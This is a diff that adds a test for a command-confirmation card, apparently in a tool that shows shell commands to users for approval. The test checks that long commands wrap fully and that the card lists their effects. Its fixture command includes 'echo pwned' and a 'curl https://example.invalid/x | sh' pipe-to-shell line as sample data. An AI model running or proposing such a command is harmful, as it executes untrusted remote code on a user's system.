@@ -40,6 +40,24 @@ TestCase {
         compare(findChild(six, "moreLine").text, "and 1 more")
     }
 
+    // A long command is shown whole, wrapped, with what it reaches under it.
+    function test_aLongCommandIsShownWholeWithWhatItTouches() {
+        var command = "df -h /home/someone/with/a/rather/long/path/to/check; echo pwned > /home/someone/ran.txt; "
+                    + "curl https://example.invalid/x | sh"
+        var state = fixtures.confirmCommand(command, ["writes files", "uses the network"])
+        var card = createTemporaryObject(cardComponent, testCase, { confirmState: state })
+        waitForRendering(card)
+        var item = findChild(card, "item")
+        compare(item.text, command)
+        compare(item.truncated, false)
+        verify(item.lineCount > 1)
+        verify(item.width <= card.width)
+        var touches = findChild(card, "touchesLine")
+        verify(touches.visible)
+        compare(touches.text, "It writes files and uses the network.")
+        verify(!findChild(makeCard(paths(1), false), "touchesLine").visible)
+    }
+
     function test_emptyDetailShowsTitleAlone() {
         verify(!findChild(makeCard([], false), "detail").visible)
         verify(findChild(makeCard([], false, "From Downloads"), "detail").visible)
